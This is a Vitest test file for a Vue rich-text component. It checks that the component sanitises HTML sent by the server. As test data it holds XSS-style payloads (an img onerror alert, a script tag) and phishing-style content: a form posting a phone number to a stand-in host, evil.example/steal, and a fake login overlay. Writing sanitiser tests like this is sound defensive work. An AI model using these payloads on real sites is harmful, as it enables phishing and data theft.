// @vitest-environment jsdom
import { mount } from '@vue/test-utils'
import { describe, expect, it } from 'vitest'
import VshopContent from '../vshop-content.vue'

describe('vshop-content', () => {
  it('renders the server text sanitised', () => {
    const wrapper = mount(VshopContent, {
      props: {
        content:
          '<h3>签到规则</h3><img src="https://img.example.com/a.png" onerror="alert(1)"><script>alert(2)</script>',
      },
    })
    const box = wrapper.get('[data-test="vshop-content"]')
    expect(box.get('h3').text()).toBe('签到规则')
    expect(box.get('img').attributes()).toEqual({ src: 'https://img.example.com/a.png' })
    expect(box.find('script').exists()).toBe(false)
  })

  it('follows new content', async () => {
    const wrapper = mount(VshopContent, { props: { content: '<p>一</p>' } })
    await wrapper.setProps({ content: '<p>二</p>' })
    expect(wrapper.text()).toBe('二')
  })

  it('does not follow links inside the text', async () => {
    const wrapper = mount(VshopContent, {
      props: { content: '<a href="https://shop.example.com/"><span>去看看</span></a>' },
    })
    const click = new MouseEvent('click', { bubbles: true, cancelable: true })
    wrapper.get('span').element.dispatchEvent(click)
    expect(click.defaultPrevented).toBe(true)
  })
})

/** Rich text that would leave the app or cover it, were it kept as sent. */
const HOSTILE_CONTENT = [
  [
    'a form posting to another host',
    '<form action="https://evil.example/steal" method="post"><input name="mobile" value="138"><button>登录</button></form>',
  ],
  ['a form without an action', '<form><input name="code"><button type="submit">提交</button></form>'],
  [
    'a button with its own form address',
    '<div><button formaction="https://evil.example/">领取</button><input type="image" src="https://img.example.com/a.png"></div>',
  ],
  [
    'an image map',
    '<img src="https://img.example.com/map.png" usemap="#m" width="200" height="100"><map name="m"><area shape="rect" coords="0,0,200,100" href="https://evil.example/"></map>',
  ],
  [
    'a fixed-position overlay',
    '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff">请重新登录</div>',
  ],
] as const

describe('vshop-content with rich text that would leave or cover the app', () => {
  it.each(HOSTILE_CONTENT)('keeps %s inside its block, with nothing to submit or follow', (_, content) => {
    const wrapper = mount(VshopContent, { props: { content }, attachTo: document.body })
    const box = wrapper.get('[data-test="vshop-content"]').element
    expect(box.querySelectorAll('form, input, button, select, textarea, style')).toHaveLength(0)
    for (const element of box.querySelectorAll<HTMLElement>('[style]')) {
      expect(element.style.position).not.toMatch(/fixed|sticky/)
      expect(element.style.zIndex).toBe('')
    }
    for (const target of box.querySelectorAll('a, area, img, div')) {
      const click = new MouseEvent('click', { bubbles: true, cancelable: true })
      target.dispatchEvent(click)
      if (target.matches('a, area')) expect(click.defaultPrevented).toBe(true)
    }
    wrapper.unmount()
  })

  it('keeps the colours, sizes, margins and alignment articles use', () => {
    const content =
      '<p style="color: #e64340; font-size: 16px; margin: 8px 0; text-align: center; position: relative">活动规则</p>' +
      '<p style="background: url(data:image/png;base64,iVBORw0KGgo=); position: sticky; top: 0; z-index: 3; width: 50%">说明</p>'
    const box = mount(VshopContent, { props: { content } }).get('[data-test="vshop-content"]')
    const [first, second] = box.findAll('p').map((p) => p.attributes('style'))
    expect(first).toBe(
      'color: #e64340; font-size: 16px; margin: 8px 0; text-align: center; position: relative',
    )
    expect(second).toBe('background: url(data:image/png;base64,iVBORw0KGgo=); top: 0; width: 50%')
  })
})
